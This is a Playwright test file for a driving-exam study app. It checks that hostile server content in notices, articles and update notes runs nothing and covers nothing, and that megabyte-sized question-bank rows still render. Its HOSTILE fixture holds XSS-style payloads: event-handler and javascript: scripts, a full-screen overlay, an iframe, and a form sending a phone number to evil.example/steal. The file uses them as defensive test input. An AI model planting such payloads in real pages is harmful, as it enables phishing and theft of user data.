import type { Page } from '@playwright/test'
import { test, expect, cspViolations, downloadBank, openRoute } from './fixtures'
import { studyContent } from '../server/routes/study'
import { serviceConfig } from '../server/routes/shell'
import { bankState } from '../server/routes/bank'
import { testBank } from '../server/bank/questions'

/** Server text full of the shapes that took the app over: a style sheet, a full-screen overlay, a form to
 * another host, links to another host, to a server path and to script, handlers, a frame. */
const HOSTILE = [
  '<style>*{display:none !important}</style>',
  '<div class="e-overlay" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background-color:red">盖住屏幕</div>',
  '<form action="https://evil.example/steal" method="post">手机号<input name="phone" value="13800000001"><button>提交表单</button></form>',
  '<a href="https://other.example/page">外部链接</a> <a href="/api/user/logout">服务器路径</a> <a href="javascript:window.__hit=1">脚本链接</a>',
  '<img src="x" onerror="window.__hit=2"><p onclick="window.__hit=3">正文段落</p><iframe src="https://evil.example/"></iframe><script>window.__hit=4</script>',
].join('')

/** Starts the app on one of its pages, as a shared link to it would. */
async function open(page: Page, path: string): Promise<void> {
  await page.goto('about:blank')
  await page.goto(`/#${path}`)
}

async function nothingRan(page: Page): Promise<void> {
  expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
}

/** The element under the middle of the screen is the app's own, not the server text's overlay. */
async function screenNotCovered(page: Page): Promise<void> {
  const covered = await page.evaluate(() => {
    const el = document.elementFromPoint(innerWidth / 2, innerHeight / 2)
    return !!el?.closest('[data-testid="rich-text"]') && getComputedStyle(el).position === 'fixed'
  })
  expect(covered).toBe(false)
  const overlay = page.getByText('盖住屏幕')
  if (await overlay.count()) await expect(overlay.first()).toHaveCSS('position', 'static')
}

test('hostile notices, articles and update notes run nothing, cover nothing and never move the app window', async ({ page, server, signIn }) => {
  const violations = await cspViolations(page)
  const dialogs: string[] = []
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  const outside: string[] = []
  await page.context().route('https://other.example/**', (r) => (outside.push(r.request().url()), r.fulfill({ body: 'outside', contentType: 'text/plain' })))
  await page.context().route('https://evil.example/**', (r) => (outside.push(r.request().url()), r.fulfill({ body: 'evil', contentType: 'text/plain' })))

  const notices = studyContent(server.state).notices as unknown as Record<string, Record<string, unknown>[]>
  notices['1']!.push({ id: 9701, title: '恶意通知', content: HOSTILE })
  notices['6']!.push({ id: 9702, title: '恶意头条', jianjie: '头条简介', content: HOSTILE })
  const g = serviceConfig(server.state).gengxin
  g.iosbanben = { value: '1.10.0' }
  g.iosbao = { value: `${server.url}/files/update/dizedid-1.10.0.wgt` }
  g.iosmiaoshu = { value: HOSTILE }

  // A new user: the update note comes first, on the home page. The app comes with its content policy.
  const served = await page.goto('/')
  expect(served!.headers()['content-security-policy']).toContain("style-src 'self'")
  expect(served!.headers()['x-content-type-options']).toBe('nosniff')
  const update = page.locator('.updaters')
  await expect(update.getByText('版本更新')).toBeVisible()
  await expect(update.getByText('正文段落')).toBeVisible()
  await screenNotCovered(page)
  await expect(update.getByText('提交表单')).toHaveCount(0)
  // The home page's floating button stands over the dialog's corner; the close is tapped where it is.
  await update.getByRole('button', { name: '关闭' }).dispatchEvent('click')
  await expect(update).toBeHidden()

  // Signed in, the notices and articles. A notice: its outside link opens outside the app; the server path and the script link do nothing.
  await signIn(page)
  await open(page, '/pages/user/mine/msg-detail?id=9701')
  const notice = page.locator('[data-page="pages/user/mine/msg-detail"]:visible')
  await expect(notice.getByText('正文段落')).toBeVisible()
  await screenNotCovered(page)
  // The style sheet restyled nothing: the app's own title is still drawn.
  await expect(notice.locator('.msg-detail__title')).toBeVisible()
  const at = page.url()
  const popup = page.waitForEvent('popup')
  await notice.getByText('外部链接').click()
  expect((await popup).url()).toBe('https://other.example/page')
  await notice.getByText('服务器路径').click()
  await notice.getByText('脚本链接').click()
  await notice.getByText('正文段落').click()
  await page.waitForTimeout(300)
  expect(page.url()).toBe(at)
  expect(server.requests('api/user/logout')).toHaveLength(0)
  expect(outside.filter((u) => u.startsWith('https://evil.example'))).toEqual([])

  // An article, the same.
  await open(page, '/pages/subUser/news/detail?id=9702')
  const article = page.locator('[data-page="pages/subUser/news/detail"]:visible')
  await expect(article.getByTestId('news-content').getByText('正文段落')).toBeVisible()
  await screenNotCovered(page)
  await expect(article.getByText('提交表单')).toHaveCount(0)
  const second = page.waitForEvent('popup')
  await article.getByText('外部链接').click()
  expect((await second).url()).toBe('https://other.example/page')
  expect(page.url()).toContain('/#/pages/subUser/news/detail?id=9702')

  await nothingRan(page)
  expect(dialogs).toEqual([])
  expect(outside).toEqual(['https://other.example/page', 'https://other.example/page'])
  expect(violations).toEqual([])
})

test('a bank row of a megabyte draws in the practice card', async ({ page, server, signIn }) => {
  const violations = await cspViolations(page)
  // The update batch rewrites question 13, the first of the practice set, with a megabyte of stem.
  const row = testBank().find((r) => Number(r.a) === 13)!
  const stem = `超长题干开始${'【重点】内容'.repeat(130_000)}${'【'.repeat(200_000)}<img src="/files/static/bank/sign.png"${'x'.repeat(100_000)}结尾`
  expect(stem.length).toBeGreaterThan(1_000_000)
  bankState(server.state).batches.at(-1)!.log.push({ ...row, g: stem })
  await signIn(page)
  await downloadBank(page)
  await openRoute(page, '/pages/user/exam/topic/index?km=1&car_type=10&class=224&sort=1')
  const card = page.locator('[data-page="pages/user/exam/topic/index"] [data-current="true"]')
  await expect(card).toHaveAttribute('data-question', '13', { timeout: 30_000 })
  await expect(card.getByText(/超长题干开始/)).toBeVisible()
  const nodes = await card.evaluate((el) => el.querySelectorAll('*').length)
  expect(nodes).toBeLessThan(10_000)
  expect(violations).toEqual([])
})

test('a megabyte of explanation and skill opens the recite view at once', async ({ page, server, signIn }) => {
  const row = testBank().find((r) => Number(r.a) === 13)!
  const long = `超长解释开始${'【重点】解释\n'.repeat(80_000)}${'a'.repeat(500_000)}结尾`
  expect(long.length).toBeGreaterThan(1_000_000)
  bankState(server.state).batches.at(-1)!.log.push({ ...row, k: long, p: `超长技巧开始${'技'.repeat(1_000_000)}` })
  await signIn(page)
  await downloadBank(page)
  await openRoute(page, '/pages/user/exam/topic/index?km=1&car_type=10&class=224&sort=1')
  const topic = page.locator('[data-page="pages/user/exam/topic/index"]')
  await expect(topic.locator('[data-current="true"]')).toHaveAttribute('data-question', '13', { timeout: 30_000 })
  await topic.getByRole('button', { name: '背题' }).first().click()
  const card = topic.locator('[data-current="true"]')
  await expect(card.getByText(/超长解释开始/)).toBeVisible({ timeout: 5_000 })
  await expect(card.getByText(/超长技巧开始/)).toBeVisible({ timeout: 5_000 })
  const drawn = await card.evaluate((el) => el.textContent!.length)
  expect(drawn).toBeLessThan(100_000)
})
